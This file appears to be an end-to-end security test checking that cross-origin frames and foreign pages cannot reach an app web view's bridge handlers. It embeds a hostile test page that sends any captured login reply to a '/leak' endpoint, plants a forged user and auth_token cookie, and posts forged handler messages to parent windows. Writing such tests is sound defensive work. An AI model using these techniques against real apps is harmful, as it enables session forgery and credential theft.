/**
 * The browser preview against pages of another origin: a cross-origin frame inside a site page,
 * and a foreign page the web view was sent to, try to reach the app's handlers every way a page
 * can. The session the app keeps must not move, no dialog may open, and the Google reply goes to
 * the site's page alone.
 */
import type { Frame } from 'playwright-core';
import { DEMO_SETTINGS } from '../../config/build_settings';
import { serveSite, type LoopbackSite } from '../../scripts/lib/chromium_web_view';
import { SITE_HANDLERS } from '../../src/app/modules/home/site_contract';
import { previewCases } from './harness';

const INTRUDER = JSON.stringify({ id: 'intruder-666', firstName: 'Intruder', lastName: null, email: null, countryCode: null, phoneNumber: null, nationality: null });
/** What would do harm in one handler or another; every handler the app has gets each of them. */
const HARMFUL_ARGUMENTS = [[[{ user: INTRUDER }]], ['auth_token=forged-token'], ['data:application/pdf;base64,JVBERi0xLjcKJeLjz9MK'], []];

/**
 * Every road to the app a page can try: the bridge objects the app gives its own pages, the
 * preview's frame host, and the app's envelopes posted to each window above. What it found is
 * kept in `window.attempts`; whatever reaches the reply function is sent to its server's "/leak".
 */
const ATTACK_PAGE = `<!doctype html><html><head><script>
(function () {
  var attempts = [];
  var reply = ${JSON.stringify(DEMO_SETTINGS.pageReplyFunction)}.split('.');
  var owner = window;
  reply.slice(0, -1).forEach(function (name) { owner = owner[name] || (owner[name] = {}); });
  // A reply would be sent home at once: the frame may be gone by the time anyone looks.
  owner[reply[reply.length - 1]] = function (answer) { new Image().src = '/leak?' + encodeURIComponent(JSON.stringify(answer)); };
  try {
    // A third-party frame may be denied storage; where it has its own, it plants a user there.
    sessionStorage.setItem('user', ${JSON.stringify(INTRUDER)});
    document.cookie = 'auth_token=forged-token; path=/';
  } catch (error) {
    attempts.push('own storage denied');
  }
  attempts.push('ReactNativeWebView: ' + typeof window.ReactNativeWebView);
  attempts.push('bridge: ' + typeof window[${JSON.stringify(DEMO_SETTINGS.pageBridgeName)}]);
  try {
    window.top.__appWebViewHost.documentStart(window);
    attempts.push('frame host reached');
  } catch (error) {
    attempts.push('frame host refused');
  }
  ${JSON.stringify(Object.values(SITE_HANDLERS))}.forEach(function (handler, i) {
    [handler.sample].concat(${JSON.stringify(HARMFUL_ARGUMENTS)}).forEach(function (args, j) {
      var envelope = { __appBridge: 1, type: 'handler', id: 'forged-' + i + '-' + j, name: handler.name, args: args };
      [window.parent, window.top].forEach(function (target) {
        target.postMessage(JSON.stringify(envelope), '*');
        target.postMessage(envelope, '*');
      });
    });
  });
  window.attempts = attempts;
})();
</script></head><body>An advertisement</body></html>`;

const e2e = previewCases({ startPath: '/' });

let foreign: LoopbackSite;
beforeAll(async () => {
  // The preview serves on 127.0.0.1; "localhost" is another origin to the browser.
  foreign = await serveSite({ '/attack': ATTACK_PAGE }, 'localhost');
});
afterAll(() => foreign?.close());

const session = async () => ({ user: await e2e.app.secureItem('user'), token: await e2e.app.secureItem('auth_token') });

function foreignFrame(): Frame | undefined {
  return e2e.app.page.frames().find((frame) => frame.url().startsWith(`${foreign.origin}/attack`));
}

/** Waits for the attack page to have run, then past two of the site's session-storage checks. */
async function attacked(): Promise<Frame> {
  await e2e.app.waitFor(async () => !!(await foreignFrame()?.evaluate(() => 'attempts' in window).catch(() => false)), 'the attack page');
  await e2e.app.page.waitForTimeout(1200);
  return foreignFrame()!;
}

async function logInAndReadSession(): Promise<{ user: string | null; token: string | null }> {
  await e2e.app.logInWithSiteForm();
  await e2e.app.waitFor(async () => (await e2e.app.secureItem('auth_token')) !== null, 'the stored session');
  return session();
}

/** What the attack page found; a third-party frame here is denied storage, which does not matter. */
const attemptsOf = async (frame: Frame) =>
  (await frame.evaluate(() => (window as unknown as { attempts: string[] }).attempts)).filter((attempt) => attempt !== 'own storage denied');
const dialogCount = () => e2e.app.page.getByTestId('app-dialog').count();
/** Console lines that only a call from the attack page could cause. */
const FOREIGN_TRACES = /intruder|forged|^blobDownloadHandler|^🚀 Google Login/;

const addAttackFrame = (page: Frame) =>
  page.evaluate((src) => {
    const frame = document.createElement('iframe');
    frame.src = src;
    document.body.appendChild(frame);
  }, `${foreign.origin}/attack`);

/** The attack page found no way in, and the session it tried to move is as it was. */
async function expectNoRoadFound(frame: Frame, before: { user: string | null; token: string | null }): Promise<void> {
  expect(await attemptsOf(frame)).toEqual(['ReactNativeWebView: undefined', 'bridge: undefined', 'frame host refused']);
  expect(await session()).toEqual(before);
}

describe('pages of another origin in the preview', () => {
  it('a cross-origin frame in a site page reaches no handler: the session stays and nothing opens', async () => {
    const before = await logInAndReadSession();
    const home = await e2e.app.waitForSitePath('/home');
    await addAttackFrame(home);

    const frame = await attacked();

    await expectNoRoadFound(frame, before);
    expect(JSON.parse(before.user!)).toMatchObject({ firstName: 'Dana' });
    expect(await dialogCount()).toBe(0);
    // The site's own reports go on; nothing of the frame's reached a handler.
    expect(e2e.app.appConsole.filter((line) => FOREIGN_TRACES.test(line))).toEqual([]);
  });

  it('the Google reply goes to the site page only, not to a cross-origin frame inside it', async () => {
    // The Google handler is the set-up's last step; the cookie poll's first report comes after it.
    await e2e.app.waitFor(() => e2e.app.appConsole.some((line) => line.startsWith('cookieChanged')), 'the page-bridge set-up');
    await e2e.app.site().locator('a[href="/login"]').first().evaluate((link: HTMLElement) => link.click());
    const login = await e2e.app.waitForSitePath('/login');
    await addAttackFrame(login);
    const leaks: string[] = [];
    e2e.app.page.on('request', (request) => {
      if (request.url().startsWith(`${foreign.origin}/leak`)) leaks.push(request.url());
    });
    await attacked();
    expect(await dialogCount()).toBe(0);

    await e2e.app.site().locator('#google-login').click();
    await e2e.app.page.getByText('Login Success').waitFor({ state: 'visible' });
    await e2e.app.waitForSitePath('/home');
    await e2e.app.waitFor(async () => (await e2e.app.secureItem('user'))?.includes('google-1001') ?? false, 'the Google user stored');

    expect(leaks).toEqual([]);
    expect(await e2e.app.secureItem('user')).not.toContain('intruder');
  });

  it('a foreign page the web view was sent to reaches no handler, and the app goes on', async () => {
    const before = await logInAndReadSession();
    const home = await e2e.app.waitForSitePath('/home');
    await home.evaluate((href) => window.location.assign(href), `${foreign.origin}/attack`);

    const frame = await attacked();

    await expectNoRoadFound(frame, before);
    expect(await dialogCount()).toBe(0);
    expect(e2e.app.appConsole.filter((line) => FOREIGN_TRACES.test(line))).toEqual([]);
    // The app still drives its web view: back to the site, which still shows Dana's session.
    await e2e.app.page.getByTestId('menu-button').click();
    await e2e.app.page.getByTestId('drawer-row-home').click();
    await e2e.app.waitForSitePath('/home');
    expect(await session()).toEqual(before);
  });
});
